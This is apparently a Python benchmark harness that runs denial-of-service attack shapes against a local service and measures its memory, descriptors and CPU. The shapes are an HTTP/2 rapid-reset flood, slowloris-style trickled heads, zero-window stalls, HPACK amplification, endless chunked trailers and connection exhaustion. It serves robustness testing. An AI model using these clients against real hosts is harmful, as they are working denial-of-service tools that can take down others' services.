#!/usr/bin/python3
"""Hostile clients for bench/hostile, and the watcher that measures the service while they run.

  hostile_clients.py shape NAME PID        run one attack shape against the service PID on 127.0.0.1:8000
                                           and print one JSON line of figures (sizes from the environment)
  hostile_clients.py attack NAME INDEX OF  one attacking process: its share (INDEX of OF) of the shape
  hostile_clients.py sizes                 the shapes' sizes as the environment sets them, one line
  hostile_clients.py report FILE           the Markdown tables from the JSON lines in FILE

Shapes: flood (HTTP/2 reset flood), h2-stall and h1-stall (readers that never read), heads (request heads,
HTTP/2 prefaces and declared bodies trickled a byte at a time), idle (keep-alive connections left silent),
half-open (HTTP/2 streams never ended by the client, answers read), chunked (a chunk line and trailers that
never end), fields (waiting HTTP/2 streams with the largest fields the service keeps), idle-many (one host's
keep-alive connections from 5 addresses), h2-stall-many, h1-stall-many and half-open-many (from 200 or 170
addresses), hpack (table references that decode to far more than they cost), big-heads (large unfinished
heads), idle-h2 (idle HTTP/2 connections). Standard library only: the HTTP/2 frames are built by hand, with
HPACK literals, indexed only where a shape wants the table.
"""
import asyncio
import json
import os
import resource
import select
import signal
import socket
import struct
import subprocess
import sys
import tempfile
import threading
import time

HOST, PORT = "127.0.0.1", 8000
# Where the attackers connect from: one address, or many (127.0.1.1 on) for the shapes that say so.
ATTACKER = "127.0.0.1"


def many_addresses(n):
    return [f"127.0.{1 + i // 250}.{1 + i % 250}" for i in range(n)]

PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"
DATA, HEADERS, RST_STREAM, SETTINGS, PING, GOAWAY, WINDOW_UPDATE, CONTINUATION = 0, 1, 3, 4, 6, 7, 8, 9
END_STREAM, END_HEADERS, ACK = 0x1, 0x4, 0x1
CANCEL = 0x8
SETTINGS_MAX_CONCURRENT_STREAMS, SETTINGS_INITIAL_WINDOW_SIZE = 0x3, 0x4
HANGUP = select.POLLRDHUP | select.POLLHUP | select.POLLERR
MIB = 1024 * 1024
# The connections one address may hold in the service.
PER_ADDRESS_CONNECTIONS = 2048


# ---- sizes --------------------------------------------------------------------------------------------------
def env_number(name, default, kind=int):
    value = os.environ.get(name, "")
    return kind(value) if value else default


def scaled(name, default):
    """A count: NAME if set, else the full-size default times SCALE (at least 1)."""
    if os.environ.get(name):
        return int(os.environ[name])
    return max(1, round(default * env_number("SCALE", 1.0, float)))


def sizes():
    stall_seconds = env_number("STALL_SECONDS", 20.0, float)
    return {
        "flood": {"conns": scaled("FLOOD_CONNS", 400), "streams": env_number("FLOOD_STREAMS", 1140),
                  "batch": env_number("FLOOD_BATCH", 100), "procs": env_number("FLOOD_PROCS", 2),
                  "path": "/getproject_programming/1"},
        "h2-stall": {"conns": scaled("H2_STALL_CONNS", 100), "streams": env_number("H2_STALL_STREAMS", 200),
                     "seconds": stall_seconds, "path": "/tags"},
        "h1-stall": {"conns": scaled("H1_STALL_CONNS", 500), "pipelined": 3, "seconds": stall_seconds,
                     "path": "/tags"},
        "heads": {"conns": scaled("HEADS_CONNS", 3000), "h2_conns": scaled("HEADS_H2_CONNS", 200),
                  "body_conns": scaled("HEADS_BODY_CONNS", 1000), "interval": 4.0,
                  "seconds": env_number("HEADS_SECONDS", 40.0, float)},
        "idle": {"conns": scaled("IDLE_CONNS", 1000), "seconds": env_number("IDLE_SECONDS", 40.0, float),
                 "path": "/get_lang_id/en"},
        "half-open": {"conns": scaled("HALF_OPEN_CONNS", 5), "streams": 200,
                      "seconds": env_number("HALF_OPEN_SECONDS", 30.0, float), "path": "/tags"},
        "chunked": {"line_conns": 1, "line_bytes": scaled("CHUNK_LINE_BYTES", 1024 * MIB),
                    "trailer_conns": 4, "trailer_bytes": scaled("TRAILER_BYTES", 256 * MIB)},
        "fields": {"conns": scaled("FIELDS_CONNS", 20), "streams": 200, "field": 64000, "seconds": stall_seconds,
                   "path": "/info/1"},
        "idle-many": {"conns": scaled("IDLE_MANY_CONNS", 25000), "addresses": 5, "procs": 2,
                      "seconds": env_number("IDLE_SECONDS", 40.0, float), "path": "/get_lang_id/en"},
        "h2-stall-many": {"conns": scaled("H2_STALL_MANY_CONNS", 200), "addresses": 200, "streams": 200,
                          "seconds": stall_seconds, "path": "/tags"},
        "h1-stall-many": {"conns": scaled("H1_STALL_MANY_CONNS", 200), "addresses": 200, "pipelined": 3,
                          "seconds": stall_seconds, "path": "/tags"},
        "half-open-many": {"conns": scaled("HALF_OPEN_MANY_CONNS", 170), "addresses": 170, "streams": 200,
                           "seconds": stall_seconds, "path": "/info/1"},
        "hpack": {"conns": scaled("HPACK_CONNS", 30), "frames": 100, "field": 4000, "path": "/info/1"},
        "big-heads": {"conns": scaled("BIG_HEADS_CONNS", 2000), "head": 410000, "seconds": stall_seconds},
        "idle-h2": {"conns": scaled("IDLE_H2_CONNS", 19000), "addresses": 10, "procs": 2,
                    "seconds": env_number("IDLE_SECONDS", 40.0, float)},
        "nul": {"conns": 1, "requests": scaled("NUL_REQUESTS", 20000), "path": "/get_lang_id/%00"},
        "h2-open-block": {"conns": scaled("H2_OPEN_BLOCK_CONNS", 200), "continuation_every": 5.0,
                          "seconds": 40.0},
    }


def size_text(name, s):
    many = f" from {s['addresses']} addresses" if "addresses" in s else ""
    if name == "flood":
        return f"{s['conns']} conns x {s['streams']} streams of {s['path']}, batches of {s['batch']}"
    if name in ("h2-stall", "h2-stall-many"):
        return f"{s['conns']} conns{many} x {s['streams']} streams of {s['path']}, window 0, {s['seconds']:g} s"
    if name in ("h1-stall", "h1-stall-many"):
        return f"{s['conns']} conns{many} x {s['pipelined']} pipelined {s['path']}, unread, {s['seconds']:g} s"
    if name == "heads":
        return (f"{s['conns']} HTTP/1.1 heads + {s['h2_conns']} h2 prefaces + {s['body_conns']} bodies of a "
                f"declared 1 GB, 1 byte / {s['interval']:g} s, {s['seconds']:g} s")
    if name in ("half-open", "half-open-many"):
        read = "read" if name == "half-open" else "left unread"
        return (f"{s['conns']} conns{many} x {s['streams']} streams of {s['path']} never ended by the client, "
                f"answers {read}, {s['seconds']:g} s")
    if name == "chunked":
        return (f"{s['line_conns']} conn x {s['line_bytes'] // MIB} MiB of chunk extension, {s['trailer_conns']} "
                f"conns x {s['trailer_bytes'] // MIB} MiB of one trailer value")
    if name == "fields":
        return (f"{s['conns']} conns x {s['streams']} streams of {s['path']} with a {s['field']}-byte query, "
                f"origin and access-control-request-* fields, window 0, {s['seconds']:g} s")
    if name == "hpack":
        return (f"{s['conns']} conns x {s['frames']} 16 KB HEADERS of one-byte references to a {s['field']}-byte "
                "field, reconnecting when ended")
    if name == "big-heads":
        return f"{s['conns']} conns x an unfinished {s['head']}-byte head, {s['seconds']:g} s"
    if name == "idle-h2":
        return f"{s['conns']} idle HTTP/2 conns{many} after the SETTINGS exchange, {s['seconds']:g} s"
    if name == "nul":
        return f"{s['requests']} requests of {s['path']} one after another on {s['conns']} keep-alive conn"
    if name == "h2-open-block":
        return (f"{s['conns']} h2 conns x a HEADERS frame without END_HEADERS, then silence (half) or an empty "
                f"CONTINUATION every {s['continuation_every']:g} s (half), at most {s['seconds']:g} s")
    return f"{s['conns']} keep-alive conns{many} after one {s['path']}, silent {s['seconds']:g} s"


def raise_nofile():
    soft, hard = resource.getrlimit(resource.RLIMIT_NOFILE)
    if soft < hard:
        resource.setrlimit(resource.RLIMIT_NOFILE, (hard, hard))


# ---- HTTP/2 by hand -----------------------------------------------------------------------------------------
def frame(kind, flags, stream, payload=b""):
    return struct.pack(">I", len(payload))[1:] + struct.pack(">BBI", kind, flags, stream) + payload


def hpack_int(value, prefix_bits, flags=0):
    limit = (1 << prefix_bits) - 1
    if value < limit:
        return bytes([flags | value])
    out, value = [flags | limit], value - limit
    while value >= 128:
        out.append((value & 127) | 128)
        value >>= 7
    return bytes(out + [value])


def literal(name, value, indexed=False):
    """HPACK literal header field with a new name, without indexing or (indexed) with incremental indexing;
    no Huffman."""
    return (b"\x40" if indexed else b"\x00") + hpack_int(len(name), 7) + name + hpack_int(len(value), 7) + value


def request_block(path, extra=()):
    return (literal(b":method", b"GET") + literal(b":scheme", b"http") + literal(b":path", path.encode()) +
            literal(b":authority", f"{HOST}:{PORT}".encode()) + b"".join(literal(n, v) for n, v in extra))


def headers_frames(stream, block, end_stream=True):
    """HEADERS, then CONTINUATION frames for a block larger than a frame."""
    pieces = [block[i:i + 16384] for i in range(0, len(block), 16384)] or [b""]
    out = b""
    for i, piece in enumerate(pieces):
        flags = (END_HEADERS if i == len(pieces) - 1 else 0) | (END_STREAM if i == 0 and end_stream else 0)
        out += frame(HEADERS if i == 0 else CONTINUATION, flags, stream, piece)
    return out


def settings(*pairs):
    return frame(SETTINGS, 0, 0, b"".join(struct.pack(">HI", k, v) for k, v in pairs))


def parse_settings(payload):
    return {struct.unpack_from(">H", payload, i)[0]: struct.unpack_from(">I", payload, i + 2)[0]
            for i in range(0, len(payload) - 5, 6)}


# ---- attack shapes ------------------------------------------------------------------------------------------
def my_share(total, index, of):
    return total // of + (1 if index < total % of else 0)


def run_threads(target, count):
    """count threads running target, all started before any is waited for."""
    threads = [threading.Thread(target=target) for _ in range(count)]
    for t in threads:
        t.start()
    for t in threads:
        t.join()


async def flood(s, index, of):
    """Each connection slot sends its streams in batches: HEADERS for a batch and a PING in one write; once
    the PING's answer shows that the server has read them and started their streams, RST_STREAM (CANCEL) for
    the same streams in another. Streams a GOAWAY turns away are sent again on a new connection, so that the
    slot's count is reached."""
    block = request_block(s["path"])
    cancel = struct.pack(">I", CANCEL)
    ping = frame(PING, 0, 0, b"hostile!")
    stats = {"sent": 0, "reset": 0, "connections": 0, "goaway": 0, "answered": 0, "data_bytes": 0,
             "server_resets": 0, "errors": 0}
    deadline = time.monotonic() + 120

    async def read_frames(reader, writer, state):
        try:
            while True:
                head = await reader.readexactly(9)
                length = int.from_bytes(head[:3], "big")
                kind, flags = head[3], head[4]
                payload = await reader.readexactly(length) if length else b""
                if kind == SETTINGS and not flags & ACK:
                    state["max_streams"] = parse_settings(payload).get(SETTINGS_MAX_CONCURRENT_STREAMS, 100)
                    state["settings"].set()
                    writer.write(frame(SETTINGS, ACK, 0))
                elif kind == PING:
                    if flags & ACK:
                        state["pong"].set()
                    else:
                        writer.write(frame(PING, ACK, 0, payload))
                elif kind == HEADERS:
                    stats["answered"] += 1
                elif kind == DATA:
                    stats["data_bytes"] += length
                elif kind == RST_STREAM:
                    stats["server_resets"] += 1
                elif kind == GOAWAY:
                    stats["goaway"] += 1
                    state["last"] = struct.unpack_from(">I", payload)[0] & 0x7FFFFFFF
                    state["pong"].set()
        except (asyncio.IncompleteReadError, ConnectionError, OSError):
            pass
        state["closed"] = True
        state["settings"].set()
        state["pong"].set()

    async def slot():
        remaining = s["streams"]
        while remaining > 0 and time.monotonic() < deadline:
            try:
                reader, writer = await asyncio.open_connection(HOST, PORT)
            except OSError:
                stats["errors"] += 1
                await asyncio.sleep(0.1)
                continue
            stats["connections"] += 1
            state = {"closed": False, "last": None, "settings": asyncio.Event(), "pong": asyncio.Event(),
                     "max_streams": 100}
            # A large window: whatever the server answers before a reset is taken and dropped at once.
            writer.write(PREFACE + settings((SETTINGS_INITIAL_WINDOW_SIZE, 2**31 - 1)) +
                         frame(WINDOW_UPDATE, 0, 0, struct.pack(">I", 2**31 - 1 - 65535)))
            reading = asyncio.ensure_future(read_frames(reader, writer, state))
            try:
                await asyncio.wait_for(state["settings"].wait(), 10)
                batch = max(1, min(s["batch"], state["max_streams"]))
                next_id = 1
                while (remaining > 0 and not state["closed"] and state["last"] is None and
                       time.monotonic() < deadline):
                    ids = range(next_id, next_id + 2 * min(batch, remaining), 2)
                    next_id += 2 * len(ids)
                    state["pong"].clear()
                    writer.write(b"".join(frame(HEADERS, END_STREAM | END_HEADERS, i, block) for i in ids) + ping)
                    await writer.drain()
                    await asyncio.wait_for(state["pong"].wait(), 10)
                    await asyncio.sleep(0.001)  # and the worker threads have begun them
                    # Streams past a GOAWAY's last stream id were never started: they go on the next connection.
                    taken = [i for i in ids if state["last"] is None or i <= state["last"]]
                    stats["sent"] += len(taken)
                    remaining -= len(taken)
                    if taken and not state["closed"]:
                        writer.write(b"".join(frame(RST_STREAM, 0, i, cancel) for i in taken))
                        await writer.drain()
                        stats["reset"] += len(taken)
            except (asyncio.TimeoutError, ConnectionError, OSError):
                stats["errors"] += 1
            finally:
                writer.close()
                reading.cancel()
                try:
                    await reading
                except BaseException:
                    pass

    start = time.monotonic()
    await asyncio.gather(*(slot() for _ in range(my_share(s["conns"], index, of))))
    stats["seconds"] = time.monotonic() - start
    return stats


def connect(rcvbuf=None, source=None):
    sock = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
    if rcvbuf:
        # Before connect, so that the window the kernel offers stays small and nothing piles up here.
        sock.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, rcvbuf)
    sock.bind((source or ATTACKER, 0))
    sock.settimeout(10)
    sock.connect((HOST, PORT))
    return sock


def h2_connection(window, rcvbuf=None, source=None):
    """The preface and SETTINGS with this stream window (and as large a connection window when it is large);
    the server's SETTINGS read and acknowledged."""
    sock = connect(rcvbuf=rcvbuf, source=source)
    grow = frame(WINDOW_UPDATE, 0, 0, struct.pack(">I", window - 65535)) if window > 65535 else b""
    sock.sendall(PREFACE + settings((SETTINGS_INITIAL_WINDOW_SIZE, window)) + grow)
    got = b""
    sock.settimeout(5)
    try:
        while len(got) < 9 or len(got) < 9 + int.from_bytes(got[:3], "big"):
            chunk = sock.recv(9 + int.from_bytes(got[:3], "big") - len(got) if len(got) >= 9 else 9 - len(got))
            if not chunk:
                break
            got += chunk
    except socket.timeout:
        pass
    sock.sendall(frame(SETTINGS, ACK, 0))
    return sock


def h2_stalled_connection(s, source=None):
    """Announces a stream window of 0, opens the streams, and from then on never reads. With the shape's
    field size, each request carries the fields the service keeps, that large."""
    sock = h2_connection(0, rcvbuf=4096, source=source)
    path, extra = s["path"], ()
    if "field" in s:
        value = b"v" * s["field"]
        path += "?" + "q" * s["field"]
        extra = ((b"origin", value), (b"access-control-request-method", value),
                 (b"access-control-request-headers", value))
    block = request_block(path, extra)
    sock.sendall(b"".join(headers_frames(1 + 2 * i, block) for i in range(s["streams"])))
    sock.setblocking(False)
    return sock


def h1_stalled_connection(s, source=None):
    sock = connect(rcvbuf=4096, source=source)
    request = f"GET {s['path']} HTTP/1.1\r\nHost: {HOST}:{PORT}\r\n\r\n".encode()
    sock.sendall(request * s["pipelined"])
    sock.setblocking(False)
    return sock


def half_open_connection(s, source=None):
    """Streams whose client side is never ended; the answers are left to the kernel (small ones) or read by
    the caller."""
    sock = h2_connection(2**31 - 1, source=source)
    block = request_block(s["path"])
    sock.sendall(b"".join(headers_frames(1 + 2 * i, block, end_stream=False) for i in range(s["streams"])))
    sock.setblocking(False)
    return sock


def big_head_connection(s, source=None):
    sock = connect(source=source)
    sock.sendall(f"GET / HTTP/1.1\r\nHost: {HOST}:{PORT}\r\nx-big: ".encode() + b"b" * (s["head"] - 40))
    sock.setblocking(False)
    return sock


def stall(s, index, of, open_one):
    """Holds the connections for the shape's time without reading; one the server closes is opened again."""
    count = my_share(s["conns"], index, of)
    sources = many_addresses(s["addresses"]) if "addresses" in s else [ATTACKER]
    stats = {"opened": 0, "closed_by_server": 0, "connect_errors": 0}
    poller = select.poll()
    socks = {}

    def open_new():
        try:
            sock = open_one(s, sources[(index + of * stats["opened"]) % len(sources)])
        except OSError:
            stats["connect_errors"] += 1
            return
        stats["opened"] += 1
        socks[sock.fileno()] = sock
        poller.register(sock, HANGUP)

    start = time.monotonic()
    end = start + s["seconds"]
    for _ in range(count):
        if time.monotonic() >= end:
            break
        open_new()
    stats["open_seconds"] = time.monotonic() - start
    while (now := time.monotonic()) < end:
        for fd, _ in poller.poll(min(500, max(1, int((end - now) * 1000)))):
            poller.unregister(fd)
            socks.pop(fd).close()
            stats["closed_by_server"] += 1
        missing = count - len(socks)
        # Bounded: a refused connection is retried no faster than the poll's half second.
        for _ in range(missing):
            if time.monotonic() >= end:
                break
            open_new()
    stats["open_at_end"] = len(socks)
    for sock in socks.values():
        sock.close()
    return stats


def half_open_read(s, index, of):
    """Half-open streams of a large answer, each connection's answers read in full as they come, the
    connections held for the shape's time."""
    stats = {"opened": 0, "answered": 0, "data_bytes": 0, "closed_by_server": 0, "connect_errors": 0}
    end = time.monotonic() + s["seconds"]

    def one():
        try:
            sock = half_open_connection(s)
        except OSError:
            stats["connect_errors"] += 1
            return
        stats["opened"] += 1
        sock.setblocking(True)
        buf = b""
        try:
            while (left := end - time.monotonic()) > 0:
                sock.settimeout(left)
                try:
                    chunk = sock.recv(1 << 20)
                except socket.timeout:
                    break
                if not chunk:
                    stats["closed_by_server"] += 1
                    break
                buf += chunk
                while len(buf) >= 9 and len(buf) >= 9 + int.from_bytes(buf[:3], "big"):
                    length = int.from_bytes(buf[:3], "big")
                    if buf[3] == DATA:
                        stats["data_bytes"] += length
                        if buf[4] & END_STREAM:
                            stats["answered"] += 1
                    buf = buf[9 + length:]
        except OSError:
            stats["closed_by_server"] += 1
        sock.close()

    run_threads(one, my_share(s["conns"], index, of))
    return stats


def chunked(s, index, of):
    """A chunk line, or a trailer, that never ends: sent until the server closes or the size is reached."""
    stats = {"conns": 0, "closed_by_server": 0, "bytes_sent": 0}
    head = f"POST /tags HTTP/1.1\r\nHost: {HOST}:{PORT}\r\nTransfer-Encoding: chunked\r\n\r\n".encode()
    piece = b"a" * 65536

    def one(start, size):
        try:
            sock = connect()
            sock.sendall(head + start)
        except OSError:
            return
        stats["conns"] += 1
        sent = 0
        try:
            while sent < size:
                sock.sendall(piece)
                sent += len(piece)
        except OSError:
            stats["closed_by_server"] += 1
        stats["bytes_sent"] += sent
        sock.close()

    jobs = [(b"1;", s["line_bytes"])] * s["line_conns"] + [(b"0\r\nx-t: ", s["trailer_bytes"])] * s["trailer_conns"]
    threads = [threading.Thread(target=one, args=job) for k, job in enumerate(jobs) if k % of == index]
    for t in threads:
        t.start()
    for t in threads:
        t.join()
    return stats


def hpack(s, index, of):
    """Each connection puts one large field in the server's table, then sends full HEADERS frames of one-byte
    references to it; a connection the server ends is opened again until the frames are all sent."""
    stats = {"frames": 0, "connections": 0, "ended_by_server": 0, "errors": 0}
    setup = request_block(s["path"], ()) + literal(b"x-a", b"a" * s["field"], indexed=True)
    prefix = request_block(s["path"])
    refs = prefix + b"\xbe" * (16384 - len(prefix))

    def slot():
        remaining = s["frames"]
        deadline = time.monotonic() + 120
        while remaining > 0 and time.monotonic() < deadline:
            try:
                sock = h2_connection(65535)
            except OSError:
                stats["errors"] += 1
                time.sleep(0.1)
                continue
            stats["connections"] += 1
            stream = 1
            try:
                sock.sendall(headers_frames(stream, setup))
                while remaining > 0:
                    stream += 2
                    sock.sendall(frame(HEADERS, END_STREAM | END_HEADERS, stream, refs))
                    stats["frames"] += 1
                    remaining -= 1
                    # Ended by the server: the rest go on a new connection.
                    if select.select([sock], [], [], 0)[0] and not sock.recv(1 << 20):
                        stats["ended_by_server"] += 1
                        break
                else:
                    # All sent: the connection is ended, or it has served them all.
                    sock.settimeout(5)
                    while sock.recv(1 << 20):
                        pass
                    stats["ended_by_server"] += 1
            except OSError:
                stats["ended_by_server"] += 1
            sock.close()

    run_threads(slot, my_share(s["conns"], index, of))
    return stats


def heads(s, index, of):
    """Request heads and HTTP/2 prefaces sent one byte every interval, never completed; and whole heads that
    declare a body of a gigabyte, its bytes sent the same way."""
    head = f"GET /tags HTTP/1.1\r\nHost: {HOST}:{PORT}\r\nUser-Agent: slow\r\n\r\n".encode()
    body_head = f"POST /tags HTTP/1.1\r\nHost: {HOST}:{PORT}\r\nContent-Length: 1000000000\r\n\r\n".encode()
    texts = {"h1": (head, 1), "h2": (PREFACE, 1), "body": (body_head + b"b" * 1000, len(body_head))}
    kinds = [("h1", my_share(s["conns"], index, of)), ("h2", my_share(s["h2_conns"], index, of)),
             ("body", my_share(s["body_conns"], index, of))]
    poller = select.poll()
    conns = {}  # fd -> [socket, kind, bytes sent, first byte time]
    stats = {"connect_errors": 0, "send_errors": 0}
    checkpoints = [10.0, 29.0, 35.0]
    start, start_mono = time.time(), time.monotonic()
    for kind, n in kinds:
        text, first = texts[kind]
        for _ in range(n):
            try:
                sock = connect()
                sock.send(text[:first])
            except OSError:
                stats["connect_errors"] += 1
                continue
            sock.setblocking(False)
            conns[sock.fileno()] = [sock, kind, first, time.monotonic()]
            poller.register(sock, HANGUP)
    stats["connect_seconds"] = time.time() - start
    stats["start"] = start
    counts = {"h1": {}, "h2": {}, "body": {}}
    timeline = []
    # Times count from the first connection's first byte: at 29 s no head is yet 30 s old.
    t0 = start_mono
    end = t0 + s["seconds"]
    next_sample = t0
    while (now := time.monotonic()) < end:
        for fd, _ in poller.poll(200):
            poller.unregister(fd)
            conns.pop(fd)[0].close()
        for fd, c in list(conns.items()):
            sock, kind, sent, first = c
            text, initial = texts[kind]
            if now - first >= (sent - initial + 1) * s["interval"] and sent < len(text) - 1:
                try:
                    sock.send(text[sent:sent + 1])
                    c[2] += 1
                except OSError:
                    stats["send_errors"] += 1
                    poller.unregister(fd)
                    conns.pop(fd)[0].close()
        elapsed = now - t0
        open_by = {k: sum(1 for c in conns.values() if c[1] == k) for k in texts}
        for mark in checkpoints:
            if elapsed >= mark and str(mark) not in counts["h1"]:
                for k in texts:
                    counts[k][str(mark)] = open_by[k]
        if now >= next_sample:
            timeline.append([round(time.time(), 3), open_by["h1"], open_by["h2"], open_by["body"]])
            next_sample += 1.0
    for c in conns.values():
        c[0].close()
    stats["open"] = counts
    stats["timeline"] = timeline
    return stats


def read_answer(sock):
    data = b""
    while b"\r\n\r\n" not in data:
        chunk = sock.recv(65536)
        if not chunk:
            raise ConnectionError("closed before the answer")
        data += chunk
    head, body = data.split(b"\r\n\r\n", 1)
    length = 0
    for line in head.split(b"\r\n")[1:]:
        name, _, value = line.partition(b":")
        if name.strip().lower() == b"content-length":
            length = int(value)
    while len(body) < length:
        chunk = sock.recv(65536)
        if not chunk:
            raise ConnectionError("closed inside the body")
        body += chunk
    return head.split(b"\r\n")[0]


def idle(s, index, of):
    """Keep-alive connections, one answered request each, then silent; all should still serve afterwards."""
    count = my_share(s["conns"], index, of)
    sources = many_addresses(s["addresses"]) if "addresses" in s else [ATTACKER]
    request = f"GET {s['path']} HTTP/1.1\r\nHost: {HOST}:{PORT}\r\n\r\n".encode()
    stats = {"opened": 0, "connect_errors": 0, "first_answers": 0}
    socks = []
    for i in range(count):
        try:
            sock = connect(source=sources[(index + of * i) % len(sources)])
            sock.sendall(request)
            socks.append(sock)
            stats["opened"] += 1
        except OSError:
            stats["connect_errors"] += 1
    for sock in list(socks):
        try:
            if read_answer(sock).startswith(b"HTTP/1.1 200"):
                stats["first_answers"] += 1
        except OSError:
            pass
    poller = select.poll()
    for sock in socks:
        poller.register(sock, HANGUP)
    closed = set()
    end = time.monotonic() + s["seconds"]
    while (now := time.monotonic()) < end:
        for fd, _ in poller.poll(min(500, max(1, int((end - now) * 1000)))):
            poller.unregister(fd)
            closed.add(fd)
    live = [sock for sock in socks if sock.fileno() not in closed]
    stats["open_at_end"] = len(live)
    answered = 0
    for sock in live:
        try:
            sock.sendall(request)
        except OSError:
            continue
    for sock in live:
        try:
            if read_answer(sock).startswith(b"HTTP/1.1 200"):
                answered += 1
        except OSError:
            pass
    stats["answered_again"] = answered
    for sock in socks:
        sock.close()
    return stats


def idle_h2(s, index, of):
    """HTTP/2 connections that exchange SETTINGS and then stay silent; all should still be open at the end."""
    count = my_share(s["conns"], index, of)
    sources = many_addresses(s["addresses"])
    stats = {"opened": 0, "connect_errors": 0}
    poller = select.poll()
    socks = {}
    for i in range(count):
        try:
            sock = h2_connection(65535, source=sources[(index + of * i) % len(sources)])
        except OSError:
            stats["connect_errors"] += 1
            continue
        stats["opened"] += 1
        socks[sock.fileno()] = sock
        # The SETTINGS acknowledgement and the window update may follow; they are left unread.
        poller.register(sock, HANGUP)
    end = time.monotonic() + s["seconds"]
    closed = 0
    while (now := time.monotonic()) < end:
        for fd, _ in poller.poll(min(500, max(1, int((end - now) * 1000)))):
            poller.unregister(fd)
            socks.pop(fd).close()
            closed += 1
    stats["open_at_end"] = len(socks)
    stats["closed_by_server"] = closed
    for sock in socks.values():
        sock.close()
    return stats


def nul(s, index, of):
    """Requests that can never match a row, one after another on a kept-alive connection: each should be
    refused at once, with nothing reported and nothing sent to the database."""
    stats = {"sent": 0, "statuses": {}}
    if index != 0:
        return stats
    sock = connect()
    request = f"GET {s['path']} HTTP/1.1\r\nHost: {HOST}:{PORT}\r\n\r\n".encode()
    start = time.monotonic()
    for _ in range(s["requests"]):
        sock.sendall(request)
        status = read_answer(sock).split(b" ")[1].decode()
        stats["sent"] += 1
        stats["statuses"][status] = stats["statuses"].get(status, 0) + 1
    stats["seconds"] = time.monotonic() - start
    sock.close()
    return stats


def h2_open_block(s, index, of):
    """A header block begun and never ended: HEADERS without END_HEADERS, then silence, or empty
    CONTINUATIONs that keep the connection busy; the server should close each within its head's time limit."""
    count = my_share(s["conns"], index, of)
    socks, began, closed_after = {}, {}, []
    poller = select.poll()
    block = request_block("/info/1")
    for i in range(count):
        sock = h2_connection(65535)
        sock.sendall(frame(HEADERS, END_STREAM, 1, block[:8]))
        socks[sock.fileno()] = (sock, i % 2 == 1)
        began[sock.fileno()] = time.monotonic()
        poller.register(sock, select.POLLIN | HANGUP)
    end = time.monotonic() + s["seconds"]
    next_continuation = time.monotonic() + s["continuation_every"]
    while socks and (now := time.monotonic()) < end:
        for fd, _ in poller.poll(200):
            sock, _ = socks[fd]
            try:
                data = sock.recv(65536)
            except OSError:
                data = b""
            if data:
                continue  # the server's SETTINGS acknowledgement, a window update
            poller.unregister(fd)
            socks.pop(fd)[0].close()
            closed_after.append(time.monotonic() - began.pop(fd))
        if now >= next_continuation:
            next_continuation += s["continuation_every"]
            for sock, keeps_busy in list(socks.values()):
                if keeps_busy:
                    try:
                        sock.sendall(frame(CONTINUATION, 0, 1, b""))
                    except OSError:
                        pass
    stats = {"opened": count, "open_at_end": len(socks), "closed_by_server": len(closed_after),
             "latest_close_seconds": round(max(closed_after, default=0), 1)}
    for sock, _ in socks.values():
        sock.close()
    return stats


def attack(name, index, of):
    raise_nofile()
    s = sizes()[name]
    if name == "flood":
        return asyncio.run(flood(s, index, of))
    if name == "h2-stall":
        return stall(s, index, of, h2_stalled_connection)
    if name == "h1-stall":
        return stall(s, index, of, h1_stalled_connection)
    if name == "heads":
        return heads(s, index, of)
    if name in ("idle", "idle-many"):
        return idle(s, index, of)
    if name in ("h2-stall-many", "fields"):
        return stall(s, index, of, h2_stalled_connection)
    if name == "h1-stall-many":
        return stall(s, index, of, h1_stalled_connection)
    if name == "half-open":
        return half_open_read(s, index, of)
    if name == "half-open-many":
        return stall(s, index, of, half_open_connection)
    if name == "big-heads":
        return stall(s, index, of, big_head_connection)
    if name == "chunked":
        return chunked(s, index, of)
    if name == "hpack":
        return hpack(s, index, of)
    if name == "idle-h2":
        return idle_h2(s, index, of)
    if name == "nul":
        return nul(s, index, of)
    if name == "h2-open-block":
        return h2_open_block(s, index, of)
    raise SystemExit(f"unknown shape {name}")


def merge(results):
    """Sums the attacking processes' counts; lists and times are taken from the first, or the longest."""
    total = {}
    for r in results:
        for k, v in r.items():
            if k == "open":
                for kind, marks in v.items():
                    for mark, n in marks.items():
                        total.setdefault("open", {}).setdefault(kind, {})
                        total["open"][kind][mark] = total["open"][kind].get(mark, 0) + n
            elif k == "statuses":
                for status, n in v.items():
                    total.setdefault(k, {})[status] = total.get(k, {}).get(status, 0) + n
            elif k in ("seconds", "open_seconds", "connect_seconds", "latest_close_seconds"):
                total[k] = max(total.get(k, 0), v)
            elif k in ("timeline", "start"):
                total.setdefault(k, v)
            else:
                total[k] = total.get(k, 0) + v
    return total


# ---- the watcher --------------------------------------------------------------------------------------------
class Service:
    def __init__(self, pid):
        self.pid = pid
        self.tick = os.sysconf("SC_CLK_TCK")

    def status(self, key):
        with open(f"/proc/{self.pid}/status") as f:
            for line in f:
                if line.startswith(key + ":"):
                    return int(line.split()[1])
        raise RuntimeError(f"no {key}")

    def cpu(self):
        with open(f"/proc/{self.pid}/stat") as f:
            fields = f.read().rsplit(")", 1)[1].split()
        return (int(fields[11]) + int(fields[12])) / self.tick  # utime and stime

    def fds(self):
        return len(os.listdir(f"/proc/{self.pid}/fd"))

    def alive(self):
        try:
            with open(f"/proc/{self.pid}/stat") as f:
                return f.read().rsplit(")", 1)[1].split()[0] != "Z"
        except OSError:
            return False

    def reset_peak(self):
        with open(f"/proc/{self.pid}/clear_refs", "w") as f:
            f.write("5")


class Sampler(threading.Thread):
    """VmRSS every 50 ms and the descriptor count every second; past the guard the service is killed, since
    an unbounded service on a shared machine would otherwise take the machine's memory with it."""

    def __init__(self, service, guard_kib):
        super().__init__(daemon=True)
        self.service, self.guard_kib = service, guard_kib
        self.peak_kib = 0
        self.fds = []  # [time, count]
        self.guard_hit = False
        self.died = False
        self.stop = threading.Event()

    def run(self):
        next_fd = 0.0
        while not self.stop.wait(0.05):
            try:
                rss = self.service.status("VmRSS")
                self.peak_kib = max(self.peak_kib, rss)
                if rss > self.guard_kib and not self.guard_hit:
                    self.guard_hit = True
                    os.kill(self.service.pid, signal.SIGKILL)
                if time.time() >= next_fd:
                    self.fds.append([round(time.time(), 3), self.service.fds()])
                    next_fd = time.time() + 1.0
            except (OSError, RuntimeError):
                self.died = True
                return


# The honest client is another host than the attackers: on loopback, another source address.
HONEST_SOURCE = "127.0.0.2"


def fetch(path, http2, out, timeout=10, source=HONEST_SOURCE, timing=None):
    """One request with curl on a connection of its own: (status, seconds), status 0 when curl failed.
    `timing`, a list, gets curl's seconds to connect and to the first byte, to tell where a late one
